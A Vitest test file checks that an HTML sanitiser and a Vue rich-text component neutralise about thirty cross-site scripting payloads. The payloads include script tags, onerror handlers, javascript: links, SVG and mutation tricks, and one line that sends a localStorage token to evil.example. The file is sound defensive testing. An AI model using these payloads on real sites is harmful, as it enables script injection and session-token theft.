// @vitest-environment jsdom
// A real DOM parser: the sanitiser is only as good as the parse it works on.
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichTextView from './RichTextView.vue'
import { linkOf, sanitizeHtml } from './richText'
import { installDevice } from '../platform/device'
import { FakeDevice } from '../../tests/support/fakeDevice'

const DANGEROUS_TAGS =
  'script, iframe, frame, object, embed, svg, math, style, link, meta, base, form, input, button, textarea, video, audio, template, noscript'

/** Everything in sanitised HTML that could run script or leave the allow-list. */
function threats(html: string): string[] {
  const host = document.createElement('div')
  host.innerHTML = html
  const found: string[] = []
  for (const element of host.querySelectorAll(DANGEROUS_TAGS)) found.push(`<${element.localName}>`)
  for (const element of host.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      if (/^on/i.test(name)) found.push(`${name}=`)
      if (['style', 'id', 'class', 'srcdoc', 'action', 'formaction', 'xlink:href'].includes(name))
        found.push(name)
      if (/^(href|src)$/.test(name) && !/^(https?:|\/|[a-z0-9._-]+(\/|$)|data:image\/)/i.test(value.trim()))
        found.push(`${name}=${value}`)
    }
  }
  return found
}

describe('sanitizeHtml', () => {
  it.each([
    ['script tag', '<p>车况</p><script>fetch("//evil.example?t="+localStorage.token)</script>'],
    ['script in upper case', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
    ['broken-up script tag', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
    ['img onerror', '<img src=x onerror="alert(1)">'],
    ['event handler on text', '<p onclick="alert(1)" onmouseover=alert(2)>点我</p>'],
    ['body onload', '<body onload=alert(1)>'],
    ['javascript: link', '<a href="javascript:alert(1)">查看</a>'],
    ['javascript: link, mixed case and blanks', '<a href=" JaVaScRiPt:alert(1)">查看</a>'],
    ['javascript: link, entity-encoded', '<a href="&#106;avascript&#58;alert(1)">查看</a>'],
    ['javascript: link with a tab', '<a href="java\tscript:alert(1)">查看</a>'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">查看</a>'],
    ['data: html link', '<a href="data:text/html,<script>alert(1)</script>">查看</a>'],
    ['javascript: image', '<img src="javascript:alert(1)">'],
    ['svg onload', '<svg onload=alert(1)><circle r="10"/></svg>'],
    ['svg script', '<svg><script>alert(1)</script></svg>'],
    ['svg link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['svg animate', '<svg><animate onbegin=alert(1) attributeName=x dur=1s>'],
    ['math link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
    ['iframe', '<iframe src="https://evil.example"></iframe>'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
    ['form', '<form action="https://evil.example"><input name="pw"><button>提交</button></form>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['base href', '<base href="https://evil.example/">'],
    ['style tag', '<style>body{display:none}</style>'],
    [
      'style attribute overlay',
      '<div style="position:fixed;inset:0;background:url(//evil.example/t)">领取红包</div>',
    ],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['template', '<template><img src=x onerror=alert(1)></template>'],
    ['clobbering id', '<img id="cookie" name="cookie" src="/a.png"><form id="location"></form>'],
    ['video onerror', '<video><source onerror="alert(1)"></video>'],
  ])('defuses a %s', (_name, payload) => {
    const clean = sanitizeHtml(payload)
    expect(threats(clean)).toEqual([])
    expect(clean).not.toMatch(/<script|javascript:/i)
  })

  it.each([
    [
      '<p><strong>加粗</strong><em>斜体</em><u>下划线</u><br>第二行</p>',
      '<p><strong>加粗</strong><em>斜体</em><u>下划线</u><br>第二行</p>',
    ],
    ['<h3>车辆亮点</h3><ul><li>一车一档</li></ul>', '<h3>车辆亮点</h3><ul><li>一车一档</li></ul>'],
    [
      '<img src="/static/seed/car_detail_1.png" alt="外观">',
      '<img src="/static/seed/car_detail_1.png" alt="外观">',
    ],
    [
      '<img src="https://img.quonda.example/a.jpg" width="300">',
      '<img src="https://img.quonda.example/a.jpg" width="300">',
    ],
    [
      '<table><tr><th>项目</th><td colspan="2">费用</td></tr></table>',
      '<table><tbody><tr><th>项目</th><td colspan="2">费用</td></tr></tbody></table>',
    ],
    [
      '<a href="https://quonda.example/rule">用户政策</a>',
      '<a href="https://quonda.example/rule" target="_blank" rel="noopener noreferrer">用户政策</a>',
    ],
    ['<a href="/pages/login/login/login">登录</a>', '<a>登录</a>'],
    ['<a href="mailto:a@b.example">邮件</a>', '<a>邮件</a>'],
    ['<p style="color:red" class="x">红字</p>', '<p>红字</p>'],
    ['<font color="#fd7813">橙色</font>', '<font color="#fd7813">橙色</font>'],
    ['车况良好 &lt;无事故&gt;', '车况良好 &lt;无事故&gt;'],
  ])('keeps what the allow-list allows: %s', (html, kept) => {
    expect(sanitizeHtml(html)).toBe(kept)
  })

  it.each([null, undefined, '', 12])('gives nothing for %j', (html) => {
    expect(sanitizeHtml(html)).toBe('')
  })
})

describe('linkOf', () => {
  it.each([
    ['https://quonda.example/a', 'https://quonda.example/a'],
    ['  https://quonda.example/b ', 'https://quonda.example/b'],
    ['/static/rule.html', null],
    ['', null],
  ])('a tap on a link to %j opens %j', (href, opened) => {
    const anchor = document.createElement('a')
    anchor.setAttribute('href', href)
    anchor.appendChild(document.createElement('span'))
    expect(linkOf(anchor.firstChild)).toBe(opened)
  })
})

describe('RichTextView', () => {
  it('draws the sanitised HTML and opens its web links in the browser, not in the app', async () => {
    const device = new FakeDevice()
    installDevice(device)
    const wrapper = mount(RichTextView, {
      props: {
        html: '<p>详见<a href="https://quonda.example/rule">说明</a><a href="javascript:alert(1)">这里</a></p><img src=x onerror=alert(1)>',
      },
      attachTo: document.body,
    })
    expect(wrapper.html()).not.toMatch(/onerror|javascript:/)
    const [web, dead] = wrapper.findAll('a')
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    web.element.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
    await dead.trigger('click')
    expect(device.openedUrls).toEqual(['https://quonda.example/rule'])
    await wrapper.setProps({ html: '<b>新</b>' })
    expect(wrapper.find('.rich-text').html()).toContain('<b>新</b>')
    wrapper.unmount()
  })
})
